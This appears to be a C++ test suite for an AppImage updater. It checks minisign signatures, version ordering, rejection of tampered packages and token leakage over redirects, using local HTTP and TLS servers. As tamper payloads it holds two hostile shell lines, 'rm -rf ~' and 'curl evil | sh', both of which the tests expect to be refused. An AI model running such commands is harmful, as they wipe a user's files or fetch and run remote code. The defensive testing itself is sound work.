// The updater against minisign keys and signatures made by Debian's minisign, and a release served
// by a local HTTP server: what is signed with the configured key installs; a tampered package, one
// signed with another key, or a forged trusted comment never reaches the disk.
#include <gtest/gtest.h>

#include <signal.h>
#include <spawn.h>
#include <sys/stat.h>
#include <sys/utsname.h>
#include <sys/wait.h>
#include <fcntl.h>
#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <optional>
#include <sstream>

#include "db_test_support.h"
#include "fake_host.h"
#include "scoped_env.h"
#include "lib/base64.h"
#include "platform/services/updater.h"

// Handed to posix_spawnp below, so the python3 children start with this process's own environment,
// PATH included. It stands outside every namespace because it names the C library's variable.
extern char** environ;

using namespace dariv;
using dariv::test::TempDir;

namespace {

// Folds success and failure into one string, so a table of cases can hold either outcome in a
// single expected column.
std::string error_of(const CommandResult& r) { return r.ok() ? "(ok)" : r.error(); }

// The value is the wait status from std::system, not the bare exit code: an exit with 1 comes back
// as 256 on Linux. Only a comparison with 0 is meaningful to callers.
int sh(const std::string& command) { return std::system((command + " >/dev/null 2>&1").c_str()); }

// Starts `argv` (a python3 command) with its standard output on a pipe; answers the first line it
// prints, and its process id in `pid`.
std::string spawn_reading_first_line(const char* const* argv, pid_t& pid) {
  // fds[0] is the end this process reads, fds[1] the one that becomes the child's standard output.
  int fds[2];
  EXPECT_EQ(::pipe(fds), 0);
  posix_spawn_file_actions_t actions;
  posix_spawn_file_actions_init(&actions);
  posix_spawn_file_actions_adddup2(&actions, fds[1], 1);
  // The child's standard error is thrown away, which keeps the request log of http.server out of
  // the test output.
  posix_spawn_file_actions_addopen(&actions, 2, "/dev/null", O_WRONLY, 0);
  // The cast only satisfies the C signature, which takes pointers to non-const char; the strings
  // themselves are not modified.
  EXPECT_EQ(posix_spawnp(&pid, "python3", &actions, nullptr, const_cast<char**>(argv), environ), 0);
  posix_spawn_file_actions_destroy(&actions);
  ::close(fds[1]);
  // This process has closed its own write end by now. If the child dies before it prints a
  // newline, read returns 0 and the loop ends with a short or empty line; with that end still open
  // it would block forever.
  std::string line;
  char c;
  while (::read(fds[0], &c, 1) == 1 && c != '\n') line += c;
  ::close(fds[0]);
  // The read end is closed at this point, so a child must have nothing left to say on standard
  // output after its first line.
  return line;
}

// `python3 -m http.server` on a free loopback port, serving one folder.
class FolderServer {
 public:
  // Returns only once the server has announced its port, so url() is usable as soon as the object
  // exists.
  explicit FolderServer(const std::filesystem::path& dir) {
    std::string d = dir.string();
    // Port 0 lets the kernel pick a free one. The -u matters: Python buffers standard output when
    // it is a pipe, and without it the announcement could stay in the buffer while the parent
    // waits for it.
    const char* argv[] = {"python3", "-u", "-m", "http.server", "0", "--bind", "127.0.0.1", "--directory", d.c_str(),
                          nullptr};
    // "Serving HTTP on 127.0.0.1 port 41235 (http://127.0.0.1:41235/) ..."
    std::string line = spawn_reading_first_line(argv, pid_);
    // The searched text is 6 characters long, hence the + 6. In the sample line atoi then starts
    // at "41235 (http" and stops at the blank, giving 41235. A line without that text leaves port
    // 0.
    auto at = line.find(" port ");
    port_ = at == std::string::npos ? 0 : std::atoi(line.c_str() + at + 6);
  }
  // Waiting after the signal reaps the child, so no zombie stays behind. The tests declare the
  // served folder before the server, so the server is gone before the folder is removed.
  ~FolderServer() {
    ::kill(pid_, SIGTERM);
    ::waitpid(pid_, nullptr, 0);
  }
  // `path` comes without a leading slash, since one is added here.
  std::string url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(port_) + "/" + path; }

 private:
  pid_t pid_ = 0;
  int port_ = 0;
};

// Two key pairs, a package and its signatures, all made by minisign in a temporary folder.
struct Keys {
  TempDir dir;
  std::filesystem::path at(const std::string& name) const { return dir.path() / name; }
  std::string read(const std::string& name) const { return test::read_file(at(name).string()); }

  // The order matters: both key pairs must exist before sign() can use them, and the package must
  // be written before it is signed.
  Keys() {
    // With -W minisign leaves the secret key without a password, so neither making the key nor
    // signing with it stops at a prompt.
    for (std::string k : {"a", "b"})
      EXPECT_EQ(sh("minisign -G -W -p " + at(k + ".pub").string() + " -s " + at(k + ".key").string()), 0);
    test::write_file(at("pkg").string(), "#!/bin/sh\necho new version\n");
    sign("pkg", "a", "pkg.a.sig");
    sign("pkg", "b", "pkg.b.sig");
    // The -l asks for minisign's older signature form, made over the file itself instead of over
    // its hash. The verifier has to accept both forms.
    sign("pkg", "a", "pkg.legacy.sig", "-l");
  }
  // Signs `file` with the secret key of pair `key` and writes the result to `sig`. The text after
  // -t becomes the trusted comment, which the signature also covers; the forged comment test
  // searches for exactly this text.
  void sign(const std::string& file, const std::string& key, const std::string& sig, const std::string& extra = "") {
    EXPECT_EQ(sh("minisign -S " + extra + " -s " + at(key + ".key").string() + " -m " + at(file).string() + " -x " +
                 at(sig).string() + " -t 'dariv test release'"),
              0);
  }
};

// Sends one command through the plugin as the window "main" would and waits for its answer, which
// turns the callback interface into a plain return value. If none arrives in time the result is
// the error "no answer", which no test expects, so it shows up as a failure.
CommandResult call_plugin(Plugin& plugin, AppContext& host, const std::string& command, Json args) {
  test::Replies replies;
  plugin.handle(command, Call{"plugin:updater|" + command, std::move(args), CallerInfo{"main"}, replies.responder(0)},
                host);
  if (!replies.wait_for(1)) return make_error("no answer");
  return replies.answers().front().second;
}

}  // namespace

// Runs each case against the public key of pair a and compares the exact message, so that a wrong
// key, changed data and a changed trusted comment stay distinguishable.
TEST(Updater, MinisignSignaturesVerifyOnlyWithTheirKeyAndUnchangedData) {
  Keys k;
  const std::string pkg = k.read("pkg"), pub_a = k.read("a.pub"), sig_a = k.read("pkg.a.sig");
  std::string forged_comment = sig_a;
  // "evil " has the same five characters as "dariv", so the signature file keeps its length and
  // layout and differs only in the words of the trusted comment.
  forged_comment.replace(forged_comment.find("dariv test release"), 5, "evil ");
  struct Case {
    std::string name, data, sig, expected;
  };
  // The forged comment case keeps the package and its signature intact, so only the check of the
  // trusted comment can reject it. The legacy case is tampered with by a single added blank.
  for (const auto& c : std::vector<Case>{
           {"prehashed", pkg, sig_a, "(ok)"},
           {"legacy", pkg, k.read("pkg.legacy.sig"), "(ok)"},
           {"tampered", pkg + "rm -rf ~\n", sig_a, "signature verification failed"},
           {"legacy tampered", pkg + " ", k.read("pkg.legacy.sig"), "signature verification failed"},
           {"other key", pkg, k.read("pkg.b.sig"), "the package was signed with another key"},
           {"forged trusted comment", pkg, forged_comment, "signature verification failed (trusted comment)"},
           {"garbage", pkg, "untrusted comment: x\nnot base64\ntrusted comment: y\nzz\n", "invalid signature"},
       }) {
    Status s = verify_minisign(c.data, c.sig, pub_a);
    EXPECT_EQ(s.ok() ? "(ok)" : s.error(), c.expected) << c.name;
  }
  // "AAAA" is valid base64 but decodes to just three bytes, far short of a public key. The
  // complaint must then be about the key, although package and signature are fine.
  EXPECT_EQ(verify_minisign(pkg, sig_a, "untrusted comment: x\nAAAA\n").error(), "invalid update key");
}

// The results are compared for equality, so compare_versions has to answer exactly -1, 0 or 1 and
// not merely a value with the right sign.
TEST(Updater, VersionsCompareBySemanticVersionRules) {
  struct Case {
    std::string_view a, b;
    int order;
  };
  // Parts compare as numbers: 1.4.0 is older than 1.31.3 because 4 < 31, though as text "4" sorts
  // after "31". Likewise beta.2 comes before beta.10. A numeric pre-release part ranks below a
  // word, so alpha is newer than 1. A leading v and anything after + make no difference.
  for (const auto& c : std::vector<Case>{{"1.31.3", "1.31.3", 0},     {"1.32.0", "1.31.3", 1},
                                         {"1.4.0", "1.31.3", -1},     {"v2.0.0", "1.31.3", 1},
                                         {"1.32.0-beta.1", "1.32.0", -1}, {"1.32.0-beta.2", "1.32.0-beta.10", -1},
                                         {"1.32.0-alpha", "1.32.0-1", 1}, {"1.31.3+build.5", "1.31.3", 0}})
    EXPECT_EQ(compare_versions(c.a, c.b), c.order) << c.a << " vs " << c.b;
}

TEST(Updater, AnEndpointNamedAtRunTimeReplacesTheBuildsButNeverItsKey) {
  const UpdaterSettings built{{"https://updates.example/latest.json"}, "a2V5", "quiet"};
  struct Case {
    std::optional<std::string> env;
    std::vector<std::string> endpoints;
  };
  // An empty variable counts as unset: both keep the built-in endpoint. A non-empty one replaces
  // the whole list instead of being added to it.
  for (const auto& c : std::vector<Case>{{std::nullopt, {"https://updates.example/latest.json"}},
                                         {"", {"https://updates.example/latest.json"}},
                                         {"http://127.0.0.1:9/latest.json", {"http://127.0.0.1:9/latest.json"}}}) {
    test::ScopedEnv env;
    env.set("DARIV_UPDATER_ENDPOINT", c.env);
    auto s = updater_settings_from_environment(built);
    EXPECT_EQ(s.endpoints, c.endpoints) << c.env.value_or("(unset)");
    // Key and install mode come through unchanged in every case, so naming another feed does not
    // change which signatures are accepted.
    EXPECT_EQ(s.public_key, "a2V5");
    EXPECT_EQ(s.install_mode, "quiet");
  }
}

// Takes one plugin through several releases in turn. The state it keeps between calls matters
// here: a check finds an update, and download_and_install works on what was found.
TEST(Updater, InstallsOnlyAPackageSignedWithTheConfiguredKey) {
  Keys k;
  TempDir site, data;
  test::FakeHost host{data.path()};
  host.open_database();
  FolderServer server(site.path());
  const std::filesystem::path bundle = data.path() / "Dariv.AppImage";
  test::write_file(bundle.string(), "old version");
  test::ScopedEnv env;
  // APPIMAGE names the file that an install replaces; without it the updater refuses, as tested
  // further down.
  env.set("APPIMAGE", bundle.string());

  // Gives the manifest's platform key for the machine the test runs on, for example linux-x86_64,
  // so the release always has an entry that matches.
  struct utsname_key {
    static std::string get() {
      struct utsname u {};
      ::uname(&u);
      return std::string("linux-") + u.machine;
    }
  };
  // Puts a release on the server under fixed names, so each call replaces the one before. The
  // signature field holds the whole minisign signature file in base64, not just its signature
  // line.
  auto publish = [&](const std::string& version, const std::string& package, const std::string& sig) {
    test::write_file((site.path() / "pkg").string(), package);
    Json manifest{{"version", version},
                  {"notes", "Snabbare sökning"},
                  {"pub_date", "2026-12-01T10:00:00Z"},
                  {"platforms",
                   {{utsname_key::get(), {{"url", server.url("pkg")}, {"signature", encode_base64(sig)}}}}}};
    test::write_file((site.path() / "latest.json").string(), manifest.dump());
  };
  // The configured key is the whole .pub file in base64, encoded the same way as the signatures in
  // the manifest.
  Plugin updater =
      updater_plugin(UpdaterSettings{{server.url("latest.json")}, encode_base64(k.read("a.pub")), "quiet"}, "1.31.3");

  // Nothing has been checked yet, so there is no found update to install.
  EXPECT_EQ(error_of(call_plugin(updater, host, "download_and_install", Json::object())), "No update available");
  publish("1.31.3", k.read("pkg"), k.read("pkg.a.sig"));
  auto none = call_plugin(updater, host, "check", Json::object());
  ASSERT_TRUE(none.ok()) << none.error();
  // Having no update is a successful answer with null, not an error.
  EXPECT_TRUE(none->is_null()) << "the same version is no update";

  struct Case {
    std::string name, package, sig, expected;
  };
  // In both cases the manifest itself is in order, so the check succeeds and offers the version;
  // the refusal comes only when the package is downloaded and verified.
  for (const auto& c : std::vector<Case>{
           {"tampered", k.read("pkg") + "curl evil | sh\n", k.read("pkg.a.sig"), "signature verification failed"},
           {"other key", k.read("pkg"), k.read("pkg.b.sig"), "the package was signed with another key"},
       }) {
    publish("1.32.0", c.package, c.sig);
    auto found = call_plugin(updater, host, "check", Json{{"headers", Json::array({Json::array({"Authorization", "Bearer x"})})}});
    ASSERT_TRUE(found.ok()) << found.error();
    // Compares the exact text, which pins names and order of the fields: the manifest's notes
    // arrive as body and pub_date as date, while currentVersion is the version given to
    // updater_plugin.
    EXPECT_EQ(dump_json(*found),
              R"({"version":"1.32.0","currentVersion":"1.31.3","body":"Snabbare sökning","date":"2026-12-01T10:00:00Z"})");
    EXPECT_EQ(error_of(call_plugin(updater, host, "download_and_install", Json::object())), c.expected) << c.name;
    // A refused package must leave the installed file as it was, and no partly installed copy
    // beside it.
    EXPECT_EQ(test::read_file(bundle.string()), "old version") << c.name;
    EXPECT_FALSE(std::filesystem::exists(bundle.string() + ".update")) << c.name;
  }

  publish("1.32.0", k.read("pkg"), k.read("pkg.a.sig"));
  ASSERT_TRUE(call_plugin(updater, host, "check", Json::object()).ok());
  // The refusal without APPIMAGE must not use up the found update: once the variable is back, the
  // install below succeeds without another check.
  env.set("APPIMAGE", std::nullopt);
  EXPECT_EQ(error_of(call_plugin(updater, host, "download_and_install", Json::object())),
            "this installation is updated by the system's package manager");
  env.set("APPIMAGE", bundle.string());
  auto installed = call_plugin(updater, host, "download_and_install", Json::object());
  ASSERT_TRUE(installed.ok()) << installed.error();
  EXPECT_EQ(test::read_file(bundle.string()), k.read("pkg"));
  // An AppImage is started by executing it, so the replaced file needs the owner's execute bit.
  EXPECT_NE(std::filesystem::status(bundle).permissions() & std::filesystem::perms::owner_exec,
            std::filesystem::perms::none);
}

namespace {

// An HTTPS server on a free loopback port with a certificate made for 127.0.0.1, serving one
// folder; "/to?url" answers a redirect to `url`. It writes each request's path and Authorization
// header (or "-") to a log file.
class TlsFolderServer {
 public:
  // Makes the certificate first, then starts the script with it. The log file and the key live in
  // `work`, outside the served folder.
  TlsFolderServer(const std::filesystem::path& dir, const std::filesystem::path& work) : log_(work / "requests.log") {
    cert_ = (work / "cert.pem").string();
    const std::string key = (work / "key.pem").string();
    // The certificate is self-signed and names the address as a subjectAltName of type IP, which
    // clients compare with the host in the URL. With -nodes the key is unencrypted, so Python
    // loads it without asking for a passphrase.
    EXPECT_EQ(sh("openssl req -x509 -newkey rsa:2048 -nodes -days 1 -subj /CN=127.0.0.1 -addext subjectAltName=IP:127.0.0.1"
                 " -keyout " + key + " -out " + cert_),
              0);
    // Each request is logged, and the log closed, before any answer goes out, so a client that has
    // its answer can count on the line being there. For a redirect, path[4:] drops the four
    // characters "/to?" and the rest becomes the Location.
    const std::string script = R"(
import http.server, ssl, sys, urllib.parse
folder, cert, key, log = sys.argv[1:5]
class H(http.server.SimpleHTTPRequestHandler):
    def __init__(self, *a, **k): super().__init__(*a, directory=folder, **k)
    def log_message(self, *a): pass
    def do_GET(self):
        with open(log, "a") as f: f.write(self.path + " " + (self.headers.get("Authorization") or "-") + "\n")
        if self.path.startswith("/to?"):
            self.send_response(302); self.send_header("Location", urllib.parse.unquote(self.path[4:])); self.end_headers(); return
        super().do_GET()
s = http.server.HTTPServer(("127.0.0.1", 0), H)
c = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER); c.load_cert_chain(cert, key)
s.socket = c.wrap_socket(s.socket, server_side=True)
print(s.server_address[1], flush=True)
s.serve_forever()
)";
    const std::string d = dir.string(), l = log_.string();
    // After -c Python numbers the arguments from 1, so these four must stand in the order in which
    // the script unpacks them: folder, certificate, key, log.
    const char* argv[] = {"python3", "-c", script.c_str(), d.c_str(), cert_.c_str(), key.c_str(), l.c_str(), nullptr};
    // The script's first line is just the port. It is printed once the socket is listening, so a
    // request made right after construction is not turned away.
    port_ = std::atoi(spawn_reading_first_line(argv, pid_).c_str());
  }
  ~TlsFolderServer() {
    ::kill(pid_, SIGTERM);
    ::waitpid(pid_, nullptr, 0);
  }
  std::string url(const std::string& path) const { return "https://127.0.0.1:" + std::to_string(port_) + "/" + path; }
  const std::string& cert() const { return cert_; }
  // The requests seen so far, one "path authorization" line each; cleared by each call.
  std::vector<std::string> take() {
    std::vector<std::string> out;
    // No file means no request since the last call, because the script creates the log when it
    // first appends to it.
    if (!std::filesystem::exists(log_)) return out;
    std::istringstream in(test::read_file(log_.string()));
    for (std::string l; std::getline(in, l);) out.push_back(l);
    // Removing the log makes the next call report only newer requests; the script opens it anew
    // for each one.
    std::filesystem::remove(log_);
    return out;
  }

 private:
  std::filesystem::path log_;
  std::string cert_;
  pid_t pid_ = 0;
  int port_ = 0;
};

// The same platform key that the test above builds locally, for the manifest of the TLS test.
std::string platform() {
  struct utsname u {};
  ::uname(&u);
  return std::string("linux-") + u.machine;
}

}  // namespace

TEST(Updater, CallerHeadersTravelOnlyOverTlsOrToThisMachine) {
  struct Case {
    std::string url;
    bool carries;
  };
  // "127.0.0.1.example" begins like the loopback address but is another host, so comparing
  // prefixes would not do. Plain http passes only for this machine, under its IPv4, IPv6 or
  // localhost name.
  for (const auto& c : std::vector<Case>{{"https://updates.example/latest.json", true},
                                         {"http://updates.example/latest.json", false},
                                         {"http://127.0.0.1:8080/latest.json", true},
                                         {"http://localhost/latest.json", true},
                                         {"http://[::1]:9/latest.json", true},
                                         {"http://127.0.0.1.example/latest.json", false},
                                         {"ftp://updates.example/latest.json", false},
                                         {"not a url", false}})
    EXPECT_EQ(may_carry_caller_headers(c.url), c.carries) << c.url;
}

TEST(Updater, ChecksAndInstallsOverTlsAndNeverFollowsARedirectToHttpWithTheToken) {
  Keys k;
  TempDir site, work, data;
  test::FakeHost host{data.path()};
  host.open_database();
  TlsFolderServer tls(site.path(), work.path());
  FolderServer plain(site.path());
  test::ScopedEnv env;
  // Makes the updater's TLS client accept the self-signed certificate; it must be set before the
  // first request.
  env.set("SSL_CERT_FILE", tls.cert());
  const std::filesystem::path bundle = data.path() / "Dariv.AppImage";
  test::write_file(bundle.string(), "old version");
  env.set("APPIMAGE", bundle.string());
  test::write_file((site.path() / "pkg").string(), k.read("pkg"));
  Json manifest{{"version", "1.32.0"},
                {"notes", "Snabbare sökning"},
                {"platforms", {{platform(), {{"url", tls.url("pkg")}, {"signature", encode_base64(k.read("pkg.a.sig"))}}}}}};
  test::write_file((site.path() / "latest.json").string(), manifest.dump());
  const Json signed_in{{"headers", Json::array({Json::array({"Authorization", "Bearer tok-123"})})}};

  Plugin updater =
      updater_plugin(UpdaterSettings{{tls.url("latest.json")}, encode_base64(k.read("a.pub")), "quiet"}, "1.31.3");
  auto out = call_plugin(updater, host, "check", Json::object());
  ASSERT_TRUE(out.ok()) << out.error();
  // take() empties the log, so each comparison covers exactly the requests of the call just before
  // it.
  EXPECT_EQ(tls.take(), std::vector<std::string>{"/latest.json -"}) << "signed out: no Authorization";
  auto in = call_plugin(updater, host, "check", signed_in);
  ASSERT_TRUE(in.ok()) << in.error();
  EXPECT_EQ((*in)["version"], "1.32.0");
  EXPECT_EQ(tls.take(), std::vector<std::string>{"/latest.json Bearer tok-123"});
  auto installed = call_plugin(updater, host, "download_and_install", Json::object());
  ASSERT_TRUE(installed.ok()) << installed.error();
  EXPECT_EQ(test::read_file(bundle.string()), k.read("pkg"));
  // The check before this install did carry the token, so this shows that headers given to a check
  // are not kept for the download.
  EXPECT_EQ(tls.take(), std::vector<std::string>{"/pkg -"}) << "the package download carries no caller header";

  // A feed that sends the request on to plain http: with the token the check fails there.
  Plugin redirected = updater_plugin(
      UpdaterSettings{{tls.url("to?" + plain.url("latest.json"))}, encode_base64(k.read("a.pub")), "quiet"}, "1.31.3");
  auto refused = call_plugin(redirected, host, "check", signed_in);
  EXPECT_FALSE(refused.ok());
  // The one request is the TLS one that was answered with the redirect; the plain server keeps no
  // log, so the refusal is seen in the failed result.
  EXPECT_EQ(tls.take().size(), 1u);
  // Without a token the same redirect is followed.
  auto followed = call_plugin(redirected, host, "check", Json::object());
  // Both servers serve the same folder, so the manifest fetched over plain http is the same one.
  ASSERT_TRUE(followed.ok()) << followed.error();
  EXPECT_EQ((*followed)["version"], "1.32.0");
}
